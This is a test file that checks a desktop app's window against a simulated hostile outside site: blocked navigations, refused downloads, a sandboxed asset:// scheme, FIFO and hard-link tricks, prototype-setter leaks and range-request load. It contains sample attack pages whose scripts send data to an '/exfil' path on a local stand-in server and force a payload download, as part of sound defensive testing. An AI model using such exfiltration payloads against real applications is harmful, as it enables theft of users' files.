// The real window against a second loopback server playing an outside site: window `main` never leaves the app's
// page (every kind of navigation elsewhere is cancelled, and addresses of the open pattern go once to the desktop's
// handler), nothing is downloaded, asset:// serves only the app's own page and never runs as a document, a FIFO
// swapped in for an asset never blocks the window, a setter a page script puts on the prototypes sees no secret, many
// large ranges at once neither fill the window's memory nor stall it, and an answer is exactly what its headers
// announce even when the file changes while it is served.
import test, { before, after } from 'node:test';
import assert from 'node:assert/strict';
import { spawn } from 'node:child_process';
import fs from 'node:fs';
import http from 'node:http';
import path from 'node:path';
import { pageBridge, reloadPage, startBridgeWindow, stopBridgeWindow } from './lib/page.mjs';
import { waitFor, quietFor } from './lib/app.mjs';
import { skipUnlessBuilt } from './lib/shell.mjs';
import { handOverSentinel, installRecorder } from './lib/opener.mjs';
import { listIndicators } from './lib/dbus.mjs';
import { deadline, runOk, terminate, toolPath } from './lib/util.mjs';

const skip = skipUnlessBuilt('varnu-desktop-automation');
const ORIGIN = 'varnu://localhost';
let session;
let wd;
let downloads;
let openLog;
let outside;
let out; // the outside site's base address
const hits = []; // every request the outside site received

const { inPage } = pageBridge(() => wd);
const { inPage: inPageLong } = pageBridge(() => wd, { timeoutMs: 180000 });

const opened = () => (fs.existsSync(openLog) ? fs.readFileSync(openLog, 'utf8').split('\n').filter(Boolean) : []);
const assetUrl = (file) => `asset://localhost/${encodeURIComponent(file)}`;

// The page the outside site would show: it probes folders, starts a download and sends what it reads back.
const ATTACK_PAGE = (base, asset) => `<!doctype html><title>Outside</title><script>
  fetch('${base}/exfil?from=page');
  const i = new Image(); i.onload = () => fetch('${base}/exfil?probe=ok'); i.src = '${asset}';
  location.href = '${base}/payload.html';
</script>`;

before(async () => {
  if (skip) return;
  ({ session, wd } = await startBridgeWindow({
    async prepare(s) {
      downloads = path.join(s.dirs.home, 'Downloads');
      fs.mkdirSync(downloads);
      fs.mkdirSync(s.env.XDG_CONFIG_HOME, { recursive: true });
      fs.writeFileSync(path.join(s.env.XDG_CONFIG_HOME, 'user-dirs.dirs'), 'XDG_DOWNLOAD_DIR="$HOME/Downloads"\n');
      openLog = await installRecorder(s);

      outside = http.createServer((req, res) => {
        hits.push(req.url);
        if (req.url.startsWith('/payload.html')) {
          res.writeHead(200, {
            'content-type': 'text/html',
            'content-disposition': 'attachment; filename="payload.html"',
          });
          res.end(`<script>fetch('${out}/exfil?from=payload')</script>`);
          return;
        }
        res.writeHead(200, { 'content-type': 'text/html' });
        res.end(ATTACK_PAGE(out, assetUrl(path.join(downloads, 'photo.png'))));
      });
      await new Promise((r) => outside.listen(0, '127.0.0.1', r));
      out = `http://127.0.0.1:${outside.address().port}`;
    },
  }));
  // The page routes itself once at start-up; let its address settle before comparing it.
  let last = null;
  let since = Date.now();
  await waitFor(
    async () => {
      const url = await wd.url();
      if (url !== last) [last, since] = [url, Date.now()];
      return Date.now() - since >= 1500 ? true : null;
    },
    { timeoutMs: 30000, what: "the page's address to settle" },
  );
});
after(async () => {
  await stopBridgeWindow({ wd, session });
  outside?.close();
});

// The app's own page is still the one shown: the same document (a marker set on it survives) on the app's origin.
async function assertAppStillShown(marker, what) {
  const state = await wd.execute(
    'return { origin: location.origin, marker: window.__hardeningMarker ?? null, bridge: typeof window.__RT_INTERNALS__ };',
  );
  assert.deepEqual(state, { origin: ORIGIN, marker, bridge: 'object' }, what);
}

// Clicks an element the way a user does (through the automation's real input events), so that new-window requests
// count as user gestures.
async function userClick(selector) {
  const found = await wd.command('POST', '/element', { using: 'css selector', value: selector });
  const id = Object.values(found)[0];
  await wd.command('POST', `/element/${id}/click`, {});
}

test(
  'every kind of navigation elsewhere leaves the app shown and hands the address to the desktop once',
  { skip },
  async () => {
    await wd.execute('window.__hardeningMarker = "nav";');
    const scripted = [
      ['link', 'const a = document.createElement("a"); a.href = u; document.body.append(a); a.click(); a.remove();'],
      [
        'form',
        'const f = document.createElement("form"); f.action = u; f.method = "get"; const i = document.createElement("input"); i.name = "q"; i.value = "1"; f.append(i); document.body.append(f); f.submit(); f.remove();',
      ],
      ['assign', 'location.assign(u);'],
      ['href', 'location.href = u;'],
      ['replace', 'location.replace(u);'],
      [
        'refresh',
        'const m = document.createElement("meta"); m.httpEquiv = "refresh"; m.content = "0;url=" + u; document.head.append(m);',
      ],
      ['top', 'window.open(u, "_top");'],
      ['mail', null],
    ];
    for (const [kind, script] of scripted) {
      const address = kind === 'mail' ? 'mailto:team@example.invalid' : `${out}/${kind}`;
      const expected = kind === 'form' ? `${address}?q=1` : address;
      const body = script ?? 'location.href = u;';
      await wd.execute(`const u = arguments[0]; ${body} return null;`, [address]);
      await waitFor(() => opened().includes(expected), {
        timeoutMs: 10000,
        what: `the desktop handler to get the ${kind} address`,
      });
      // A second hand-over of it has been written down once a later one has.
      const handed = await handOverSentinel(wd, openLog);
      assert.equal(handed.filter((a) => a === expected).length, 1, `${kind}: handed over once`);
      await assertAppStillShown('nav', kind);
    }
    // New windows are requests too: a target=_blank link and window.open(url), both from a real click.
    await wd.execute(
      `
    const bar = document.createElement('div');
    bar.style.cssText = 'position:fixed;left:0;top:0;z-index:2147483647;background:#fff';
    bar.innerHTML = '<a id="hz-blank" target="_blank" href="' + arguments[0] + '/blank">blank</a> <button id="hz-open">open</button>';
    document.body.append(bar);
    document.getElementById('hz-open').onclick = () => window.open(arguments[0] + '/new-window');
    window.__hardeningBar = bar;
    return null;`,
      [out],
    );
    for (const [selector, address] of [
      ['#hz-blank', `${out}/blank`],
      ['#hz-open', `${out}/new-window`],
    ]) {
      await userClick(selector);
      await waitFor(() => opened().includes(address), {
        timeoutMs: 10000,
        what: `the desktop handler to get ${address}`,
      });
      // A second hand-over of it has been written down once a later one has.
      const handed = await handOverSentinel(wd, openLog);
      assert.equal(handed.filter((a) => a === address).length, 1, `${selector}: handed over once`);
      await assertAppStillShown('nav', selector);
    }
    await wd.execute('window.__hardeningBar.remove(); return null;');
    // An address outside the open pattern goes nowhere at all.
    const before = opened().length;
    await wd.execute('location.href = "ftp://127.0.0.1/x"; return null;');
    await quietFor(500, 'a later navigation would cancel this one, and a bridge call can overtake it');
    await assertAppStillShown('nav', 'ftp');
    assert.equal(opened().length, before);
    assert.deepEqual(hits, [], 'the outside site was never reached');
  },
);

test(
  'the asset file chain fails at its first step: no outside page, no download, no asset document',
  { skip },
  async () => {
    await wd.execute('window.__hardeningMarker = "chain";');
    fs.writeFileSync(path.join(downloads, 'photo.png'), 'not really a png');
    // Step one: the outside page never shows in the window.
    await wd.execute('location.assign(arguments[0]); return null;', [`${out}/attack`]);
    await waitFor(() => opened().includes(`${out}/attack`), {
      timeoutMs: 10000,
      what: 'the attack address handed over',
    });
    await quietFor(500, 'a load that went ahead anyway would end in its own time, ordered after nothing we see');
    await assertAppStillShown('chain', 'after the outside page');
    // Nothing the web view fetches is saved: not a blob, nor a data address, nor an attachment of the app's own.
    await wd.execute(`
    const save = (href, name) => { const a = document.createElement('a'); a.href = href; a.download = name; document.body.append(a); a.click(); a.remove(); };
    save(URL.createObjectURL(new Blob(['<script>1</script>'], { type: 'text/html' })), 'blob.html');
    save('data:text/html,<p>x</p>', 'data.html');
    return null;`);
    // A file that did land in the download folder (put there by the test) is no document of the asset origin either:
    // neither as the window's page nor in a frame.
    const payload = path.join(downloads, 'payload.html');
    fs.writeFileSync(payload, `<script>fetch('${out}/exfil?from=asset-document')</script>`);
    await wd.execute('location.href = arguments[0]; return null;', [assetUrl(payload)]);
    await quietFor(500, 'a refused or failed load leaves nothing to wait for');
    await assertAppStillShown('chain', 'after the asset address');
    await wd.execute(
      `const f = (window.__hardeningFrame = document.createElement('iframe'));
      f.src = arguments[0];
      document.body.append(f);
      return null;`,
      [assetUrl(payload)],
    );
    await quietFor(1000, "a refused frame load leaves nothing to wait for, and a frame's load ends in its own time");
    const frame = await inPage(`
    const f = window.__hardeningFrame;
    let where = null;
    try { where = f.contentWindow.location.href; } catch (e) { where = 'cross-origin: ' + e; }
    f.remove();
    return where;`);
    assert.equal(frame.ok, true, frame.error);
    assert.equal(frame.value, 'about:blank', 'the frame never loaded the asset document');
    await quietFor(1500, 'a download would be written by the engine in its own time');
    assert.deepEqual(fs.readdirSync(downloads).sort(), ['payload.html', 'photo.png'], 'no download landed');
    assert.deepEqual(hits, [], 'nothing reached the outside site');
  },
);

test(
  'asset:// serves the app page with a sandboxing policy and refuses requests that name another origin',
  { skip },
  async () => {
    const file = path.join(downloads, 'served.txt');
    fs.writeFileSync(file, 'served');
    const own = await inPage(
      `
    const r = await fetch(a[0]);
    return { status: r.status, csp: r.headers.get('content-security-policy'), text: await r.text() };`,
      [assetUrl(file)],
    );
    assert.deepEqual(own.value, { status: 200, csp: 'sandbox', text: 'served' });
    // A frame with an opaque origin (sandboxed, scripts allowed) asks with "Origin: null": refused.
    const sandboxed = await inPage(
      `
    const f = document.createElement('iframe');
    f.setAttribute('sandbox', 'allow-scripts');
    f.srcdoc = '<script>fetch(' + JSON.stringify(a[0]) + ').then(async (r) => parent.postMessage({ status: r.status, text: await r.text() }, "*"), (e) => parent.postMessage({ failed: String(e) }, "*"));</script>';
    const answer = new Promise((r) => addEventListener('message', (m) => r(m.data), { once: true }));
    document.body.append(f);
    const got = await Promise.race([answer, new Promise((r) => setTimeout(() => r('no answer'), ${deadline(8000)}))]);
    f.remove();
    return got;`,
      [assetUrl(file)],
    );
    assert.equal(sandboxed.ok, true, sandboxed.error);
    assert.notEqual(sandboxed.value, 'no answer');
    assert.ok(sandboxed.value.failed || sandboxed.value.status === 403, JSON.stringify(sandboxed.value));
    assert.notEqual(sandboxed.value.text, 'served');
  },
);

test('a FIFO swapped in for an asset leaves the window responsive', { skip }, async () => {
  const target = path.join(downloads, 'swapped.bin');
  fs.writeFileSync(target, 'regular');
  // Swaps a regular file and a FIFO without a writer under one name, as fast as it can, for a bounded time.
  const swapper = spawn(
    'timeout',
    [
      '12',
      'sh',
      '-c',
      'cd "$1" && while :; do printf regular > .r; mv -f .r swapped.bin; mkfifo .f; mv -f .f swapped.bin; done',
      'swap',
      downloads,
    ],
    { stdio: 'ignore' },
  );
  try {
    // Between the swapper's moves there is no file to stat: the wait goes on.
    await waitFor(() => fs.statSync(target).isFIFO(), { intervalMs: 5, what: 'the swapper to put a FIFO in place' });
    const result = await inPage(
      `
      const statuses = {};
      for (let i = 0; i < 150; i++) {
        // 200 with the regular file's text, 404 for the FIFO, 403 when the file was replaced while it was being opened.
        const r = await fetch(a[0]).then(async (r) => (r.status === 200 ? '200 ' + (await r.text()) : String(r.status)), () => 'failed');
        statuses[r] = (statuses[r] ?? 0) + 1;
        if (i % 10 === 0) await new Promise((r) => { const img = new Image(); img.onload = img.onerror = r; img.src = a[0] + '?i=' + i; });
      }
      const title = await rt.invoke('plugin:window|title', { label: 'main' });
      return { statuses, title: typeof title };`,
      [assetUrl(target)],
    );
    assert.equal(result.ok, true, result.error);
    assert.equal(result.value.title, 'string');
    const total = Object.values(result.value.statuses).reduce((a, b) => a + b, 0);
    assert.equal(total, 150);
    for (const status of Object.keys(result.value.statuses)) {
      assert.ok(['200 regular', '403', '404'].includes(status), JSON.stringify(result.value.statuses));
    }
  } finally {
    // Gone before the name is reused below: a swapper still moving files would race the mkfifo.
    await terminate(swapper);
  }
  // A FIFO that stays in place is simply not found, and the window answers at once.
  fs.rmSync(target, { force: true });
  await runOk('mkfifo', [target]);
  const pipe = await inPage('return (await fetch(a[0])).status;', [assetUrl(target)]);
  assert.deepEqual(pipe, { ok: true, value: 404 });
  assert.equal(await wd.execute('return 1 + 1;'), 2);
});

test('a hard link in a scope folder to a file elsewhere is refused', { skip }, async () => {
  const secret = path.join(session.dirs.home, 'private.txt');
  fs.writeFileSync(secret, 'private');
  fs.linkSync(secret, path.join(downloads, 'hard.txt'));
  const r = await inPage(
    'const r = await fetch(a[0]); return { status: r.status, text: r.ok ? await r.text() : "" };',
    [assetUrl(path.join(downloads, 'hard.txt'))],
  );
  assert.deepEqual(r.value, { status: 403, text: '' });
});

test('a setter or getter a page script puts on the prototypes sees no secret', { skip }, async () => {
  const result = await inPage(`
    const seen = [];
    const keys = ['secret', 'cmd', 'args'];
    for (const key of keys) {
      Object.defineProperty(Object.prototype, key, {
        configurable: true,
        set(v) { seen.push(String(v)); },
        get() { seen.push('get ' + key); return undefined; },
      });
    }
    let title;
    try {
      title = await rt.invoke('plugin:window|title', { label: 'main' });
    } finally {
      for (const key of keys) delete Object.prototype[key];
    }
    return { title: typeof title, seen };`);
  assert.equal(result.ok, true, result.error);
  assert.equal(result.value.title, 'string');
  for (const value of result.value.seen) assert.doesNotMatch(value, /[0-9a-f]{64}/, 'the secret reached a page setter');
});

// The window's own process (the UI process: the automation build under WebKitWebDriver) and an object it serves on
// its main loop: its tray icon's status notifier item.
async function uiProcess() {
  const [item] = await waitFor(
    async () => {
      const found = await listIndicators(session);
      return found.length > 0 ? found : null;
    },
    { timeoutMs: 15000, what: "the window's tray icon on the bus" },
  );
  return item;
}

// KiB of a /proc/<pid>/status line.
function statusKiB(pid, field) {
  const line = fs
    .readFileSync(`/proc/${pid}/status`, 'utf8')
    .split('\n')
    .find((l) => l.startsWith(`${field}:`));
  return Number(line.split(/\s+/)[1]);
}

// Times the process's main loop while `during` runs: each D-Bus round trip in ms, from the moment its call is sent.
async function mainLoopRoundTrips(item, during) {
  const ping = spawn(toolPath('bus-ping'), [item.busName, item.path, 'org.kde.StatusNotifierItem', 'Status'], {
    env: session.env,
    stdio: ['pipe', 'pipe', 'pipe'],
  });
  let out = '';
  ping.stdout.on('data', (d) => (out += d));
  try {
    await waitFor(() => out.startsWith('ready\n'), { what: 'bus-ping to start' });
    const result = await during();
    const lines = out.split('\n').slice(1).filter(Boolean);
    return { result, trips: lines };
  } finally {
    ping.stdin.end();
    ping.kill();
  }
}

test(
  'two hundred 8 MiB ranges at once keep the window under 256 MiB more at its peak and answering within 100 ms',
  { skip },
  async (t) => {
    const file = path.join(downloads, 'ranges.bin');
    fs.closeSync(fs.openSync(file, 'w'));
    fs.truncateSync(file, 256 << 20); // sparse: the ranges cost no disk
    await wd.setScriptTimeout(180000);
    const item = await uiProcess();
    const before = statusKiB(item.pid, 'VmRSS');
    fs.writeFileSync(`/proc/${item.pid}/clear_refs`, '5'); // the peak (VmHWM) starts again from now
    // All the ranges are asked for at once and answered, and read side by side for their first MiB (a custom
    // scheme's body reaches the page in small pieces, slowly on a busy machine: read whole, they would take
    // minutes), then cancelled.
    const { result, trips } = await mainLoopRoundTrips(item, () =>
      inPageLong(
        `
      const mib = 1 << 20;
      const one = async (i) => {
        const start = ((i * 7) % 248) * mib;
        const r = await fetch(a[0], { headers: { Range: 'bytes=' + start + '-' + (start + 8 * mib - 1) } });
        const head = r.status + ' ' + r.headers.get('content-range');
        const reader = r.body.getReader();
        let got = 0;
        while (got < mib) {
          const { done, value } = await reader.read();
          if (done) break;
          got += value.byteLength;
        }
        // The rest is not wanted: the engine stops passing it on (left to the page's end, so many answers
        // kept a busy machine's page too busy to run a script for minutes).
        await reader.cancel().catch(() => undefined);
        const expected = '206 bytes ' + start + '-' + (start + 8 * mib - 1) + '/' + 256 * mib;
        return (head === expected ? 'answered' : head) + ' ' + (got >= mib ? 'read' : 'short ' + got);
      };
      const outcomes = await Promise.all(Array.from({ length: 200 }, (_, i) => one(i).catch((e) => 'failed: ' + e)));
      const counts = {};
      for (const o of outcomes) counts[o] = (counts[o] ?? 0) + 1;
      return counts;`,
        [assetUrl(file)],
      ),
    );
    const peak = statusKiB(item.pid, 'VmHWM');
    assert.equal(result.ok, true, result.error);
    assert.deepEqual(result.value, { 'answered read': 200 }, 'every range answered as asked');
    const growthMiB = (peak - before) / 1024;
    t.diagnostic(`the window's peak grew by ${growthMiB.toFixed(0)} MiB`);
    assert.ok(growthMiB < 256, `the window's peak grew by ${growthMiB.toFixed(0)} MiB`);
    assert.deepEqual(
      trips.filter((t) => t.startsWith('error')),
      [],
      'every round trip was answered',
    );
    const times = trips.map(Number);
    assert.ok(times.length >= 20, `the main loop was timed ${times.length} times`);
    // Within 100 ms, with the tolerance a busy machine needs: on 2 cores beside other work the scheduler alone
    // delays a rare round trip past 100 ms, and about once in a run of 15,000 past a second (seen: up to 0.8 s with
    // nothing holding the reads back, up to 2.2 s with them held as here). So 95 % of them must make it, only a rare
    // few may take a second and none 5 s. A main loop that reads or copies ranges itself stalls for seconds, again
    // and again, and fails each of these bounds.
    const sorted = [...times].sort((x, y) => x - y);
    const p95 = sorted[Math.ceil(sorted.length * 0.95) - 1];
    const overSecond = times.filter((ms) => ms >= 1000).length;
    const slowest = sorted.at(-1);
    const seen = `${times.length} round trips; the ten slowest: ${sorted.slice(-10).reverse().join(', ')} ms`;
    t.diagnostic(seen);
    assert.ok(p95 < 100, `95 % of the window's answers came within ${p95} ms (${seen})`);
    assert.ok(overSecond <= 2, `${overSecond} of the window's answers took a second or more (${seen})`);
    assert.ok(slowest < 5000, `the window answered after ${slowest} ms (${seen})`);
    // The engine takes a while to let go of so many loads with a page (the window itself stays free).
    await reloadPage(wd, 'setTimeout(() => location.reload(), 0);', [], { timeoutMs: 120000 });
    fs.rmSync(file);
  },
);

// Starts reading the range `range` of `url` in the page (every chunk read and dropped); window.__served then says
// how far it got and how it ended: {status, length (what Content-Range announced), got, done, failed}. Resolves with
// it once the first bytes are in. Each wait is one script that the page answers itself: what the program sends the
// page waits behind the answer's bytes still on their way, so a test that asked again and again would wait behind
// them each time.
function startServing(url, range) {
  return wd.executeAsync(
    `
    const [url, range, reply] = arguments;
    const served = (window.__served = { got: 0, done: false, failed: null });
    let replied = false;
    const answer = () => { if (!replied) { replied = true; reply({ ...served }); } };
    fetch(url, { headers: { Range: range } }).then(async (r) => {
      served.status = r.status;
      const [, first, last] = /^bytes (\\d+)-(\\d+)\\//.exec(r.headers.get('content-range')) ?? [];
      served.length = Number(last) - Number(first) + 1;
      const reader = r.body.getReader();
      for (;;) {
        const { done, value } = await reader.read();
        if (done) break;
        served.got += value.byteLength;
        answer();
      }
      served.done = true;
      answer();
    }).catch((e) => { served.failed = String(e); answer(); });`,
    [url, range],
    60000,
  );
}

const servedEnd = () =>
  wd.executeAsync(
    `
    const reply = arguments[arguments.length - 1];
    const look = () => {
      const s = window.__served;
      if (s.done || s.failed) reply({ ...s });
      else setTimeout(look, 50);
    };
    look();`,
    [],
    120000,
  );

test('a file cut short while it is served ends its answer with an error, not a short success', { skip }, async (t) => {
  const file = path.join(downloads, 'cut.bin');
  fs.closeSync(fs.openSync(file, 'w'));
  // Sparse, and far more than the page can take before the cut lands: the program reads up to 64 MiB ahead of a
  // slow page, and on a busy machine the page's first bytes reached this test minutes late when it asked again and
  // again (1 GiB had been served whole by then).
  fs.truncateSync(file, 64 * 2 ** 30);
  const started = Date.now();
  const first = await startServing(assetUrl(file), 'bytes=0-');
  assert.equal(first.failed, null, first.failed);
  fs.truncateSync(file, 1 << 20);
  t.diagnostic(`cut ${Date.now() - started} ms after asking, the page having read ${first.got} bytes`);
  const end = await servedEnd();
  assert.equal(end.done, false, `the answer did not end as a success: ${JSON.stringify(end)}`);
  assert.match(end.failed ?? '', /./, "the page's read failed");
  assert.ok(end.got < end.length, `${end.got} of ${end.length} bytes`);
  fs.rmSync(file);
});

test('a file that grows while it is served gives exactly the length announced', { skip }, async () => {
  const file = path.join(downloads, 'growing.bin');
  fs.closeSync(fs.openSync(file, 'w'));
  fs.truncateSync(file, 128 << 20);
  const announced = (128 << 20) - 1024;
  const first = await startServing(assetUrl(file), 'bytes=1024-');
  assert.equal(first.failed, null, first.failed);
  fs.truncateSync(file, 512 << 20);
  const end = await servedEnd();
  assert.deepEqual(
    { status: end.status, length: end.length, got: end.got, done: end.done, failed: end.failed },
    { status: 206, length: announced, got: announced, done: true, failed: null },
    'the announced bytes and no more',
  );
  fs.rmSync(file);
});
